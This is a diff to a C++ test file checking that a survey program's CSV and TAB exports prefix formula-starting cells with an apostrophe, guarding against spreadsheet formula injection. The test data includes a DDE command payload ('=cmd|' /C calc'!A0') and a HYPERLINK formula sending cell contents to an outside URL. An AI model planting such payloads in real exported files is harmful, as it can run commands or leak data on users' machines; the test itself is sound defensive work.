@@ -272,22 +272,23 @@ struct Hostile {
     const char* oneLine;
     const char* tab;
     const char* kept;
+    const char* authored;  // the same text as the author's, line breaks kept: a number stays one
 };
 
 const Hostile kHostile[] = {
-    {"a\tb", "a\tb", "a b", "a\tb"},
-    {"a\rb", "a\vb", "a\vb", "a\rb"},
-    {"a\nb", "a\vb", "a\vb", "a\nb"},
-    {"a\r\nb", "a\vb", "a\vb", "a\r\nb"},
-    {"say \"hi\", ok", "say \"hi\", ok", "say \"hi\", ok", "say \"hi\", ok"},
-    {"\"", "\"", "\"", "\""},
-    {"x\",\"=1+1", "x\",\"=1+1", "x\",\"=1+1", "x\",\"=1+1"},
-    {"=1+1", "'=1+1", "'=1+1", "'=1+1"},
-    {"+1", "'+1", "'+1", "'+1"},
-    {"-1", "'-1", "'-1", "'-1"},
-    {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
-    {"\t=1", "'\t=1", "' =1", "'\t=1"},
-    {"Привет, \"мир\"", "Привет, \"мир\"", "Привет, \"мир\"", "Привет, \"мир\""},
+    {"a\tb", "a\tb", "a b", "a\tb", "a\tb"},
+    {"a\rb", "a\vb", "a\vb", "a\rb", "a\rb"},
+    {"a\nb", "a\vb", "a\vb", "a\nb", "a\nb"},
+    {"a\r\nb", "a\vb", "a\vb", "a\r\nb", "a\r\nb"},
+    {"say \"hi\", ok", "say \"hi\", ok", "say \"hi\", ok", "say \"hi\", ok", "say \"hi\", ok"},
+    {"\"", "\"", "\"", "\"", "\""},
+    {"x\",\"=1+1", "x\",\"=1+1", "x\",\"=1+1", "x\",\"=1+1", "x\",\"=1+1"},
+    {"=1+1", "'=1+1", "'=1+1", "'=1+1", "'=1+1"},
+    {"+1", "'+1", "'+1", "'+1", "+1"},
+    {"-1", "'-1", "'-1", "'-1", "-1"},
+    {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
+    {"\t=1", "'\t=1", "' =1", "'\t=1", "'\t=1"},
+    {"Привет, \"мир\"", "Привет, \"мир\"", "Привет, \"мир\"", "Привет, \"мир\"", "Привет, \"мир\""},
 };
 constexpr int kHostileCount = static_cast<int>(std::size(kHostile));
 
@@ -389,6 +390,59 @@ TEST_F(HostileTextsPeerTest, TheResultsExportKeepsEveryRowWholeInBothFormats) {
     }
 }
 
+// The survey's own texts can start a formula too when they come from a template, a pasted question
+// or somebody else's document: the question's name in the heading and the option a respondent
+// chose read back with the apostrophe in both formats of the results export, and a label that is a
+// number stays a number.
+TEST_F(DelimitedTextPeerTest, TheResultsExportGuardsTheAuthorsTextsAndKeepsTheirNumbers) {
+    const struct {
+        const char* label;
+        const char* comma;  // read back from the comma format
+        const char* tab;    // from the TAB format
+    } labels[] = {
+        {"=HYPERLINK(\"http://example.org/?\"&A1,\"Click\")",
+         "'=HYPERLINK(\"http://example.org/?\"&A1,\"Click\")",
+         "'=HYPERLINK(\"http://example.org/?\"&A1,\"Click\")"},
+        {"+1+1", "'+1+1", "'+1+1"},
+        {"-2-3", "'-2-3", "'-2-3"},
+        {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx", "' x"},
+        {"-5", "-5", "-5"},
+        {"+2.5", "+2.5", "+2.5"},
+        {"-12.5%", "-12.5%", "-12.5%"},
+        {"-1e-05", "-1e-05", "-1e-05"},
+        {"Plain", "Plain", "Plain"},
+    };
+    AddQuestion(1, 1, 3);
+    Sql("UPDATE preddatos SET nombre = '=cmd|'' /C calc''!A0' WHERE preid = 1");
+    int r = 0;
+    for (const auto& l : labels) {
+        ++r;
+        ASSERT_TRUE(
+            db.Execute("INSERT INTO resddatos (resid, preid, pagid, etiqueta, valor) VALUES (?, 1, 1, ?, 1)",
+                       {100 + r, U(l.label)}));
+        Sql(QStringLiteral("INSERT INTO ovusers VALUES (%1, '10.0.0.%1', 'h', 'c', '2024-05-01 08:30:00')")
+                .arg(r));
+        Sql(QStringLiteral("INSERT INTO ovanswers VALUES (%1, %1, 1, %2)").arg(r).arg(100 + r));
+    }
+    document.SetModified(true);
+    ASSERT_TRUE(document.Save().Escrito());
+    for (const bool tab : {false, true}) {
+        SCOPED_TRACE(tab ? "TAB" : "comma");
+        const QString out = folder.file(tab ? "labels.txt" : "labels.csv");
+        const ProgramRun run = RunProgram(OvstoolPath(), {"export", tab ? "txt" : "csv", path, out});
+        ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
+        QList<QStringList> expected = {{"User ID", "IP", "Date", "'=cmd|' /C calc'!A0"}};
+        r = 0;
+        for (const auto& l : labels) {
+            ++r;
+            expected << QStringList{QString::number(r), QStringLiteral("10.0.0.%1").arg(r),
+                                    "2024-05-01 08:30:00", U(tab ? l.tab : l.comma)};
+        }
+        ExpectRows(PythonRows(out, "utf-8", tab), expected);
+    }
+}
+
 TEST_F(HostileTextsPeerTest, EachViewExportKeepsEveryRowWhole) {
     const ExportarVista::Textos textos = {"\"Answers\"", "\"Percentage\"", "\"Quantity\"", "[G]",
                                           "[A]",         "User ID"};
@@ -399,40 +453,42 @@ TEST_F(HostileTextsPeerTest, EachViewExportKeepsEveryRowWhole) {
     clsDatosMatriz matrix;
     QList<QStringList> grid = {{""}};
     QList<QStringList> cross;
+    QList<QStringList> crossBack;
     for (int i = 0; i < kHostileCount; ++i) {
         const Hostile& h = kHostile[i];
         listed << QStringList{QString::number(i + 1), QString::number(100 + i), U(h.typed)};
         open << QStringList{QString::number(i + 1), QString::number(100 + i), U(h.kept)};
-        // The author's labels and the typed texts after their mark are written as they are.
+        // The author's labels are guarded as typed texts are, numbers kept; a typed text after
+        // its mark is written as it is.
         answers.ArrayTag << U(h.typed);
         answers.ArrayPorcentaje << 10;
         answers.ArrayCantidad << 1;
         answers.RespuestasAbiertas << U(h.typed);
         answers.RespuestasAbiertasPorcentaje << 5;
         matrix.ArrayEtiqueta << U(h.typed);
-        grid.first() << U(h.typed);
+        grid.first() << U(h.authored);
         cross << QStringList{U(h.typed), QString::number(i)};
+        crossBack << QStringList{U(h.authored), QString::number(i)};
     }
     for (int i = 0; i < kHostileCount; ++i) {
-        table << QStringList{U(kHostile[i].typed), "10%", "1"};
+        table << QStringList{U(kHostile[i].authored), "10%", "1"};
     }
     for (int i = 0; i < kHostileCount; ++i) {
         table << QStringList{"[A]" + U(kHostile[i].typed), "5%", "1"};
     }
     matrix.ArrayPreguntas = {U(kHostile[0].typed), U(kHostile[7].typed)};
     matrix.FormatoValores = "cantidad";
-    for (const QString& row : matrix.ArrayPreguntas) {
+    for (const Hostile* row : {&kHostile[0], &kHostile[7]}) {
         matrix.ArrayCantidad << QList<double>(kHostileCount, 2);
-        grid << (QStringList{row} + QStringList(kHostileCount, "2"));
+        grid << (QStringList{U(row->authored)} + QStringList(kHostileCount, "2"));
     }
     cross << QStringList{"Total", "x"};  // the grand total's row is not written
 
     ExpectRows(ViewRows("open.csv", ExportarVista::Abiertas(listed, textos)), open);
     ExpectRows(ViewRows("question.csv", ExportarVista::Respuestas(answers, "#", textos)), table);
     ExpectRows(ViewRows("matrix.csv", ExportarVista::Matriz(matrix, "#")), grid);
-    const QStringList crossHeadings = {" ", U(kHostile[0].typed)};
-    QList<QStringList> crossBack = {crossHeadings};
-    crossBack << cross.mid(0, cross.size() - 1);
+    const QStringList crossHeadings = {" ", U(kHostile[7].typed)};
+    crossBack.prepend({" ", U(kHostile[7].authored)});
     ExpectRows(ViewRows("cross.csv", ExportarVista::Cruzada(crossHeadings, cross)), crossBack);
 }
 
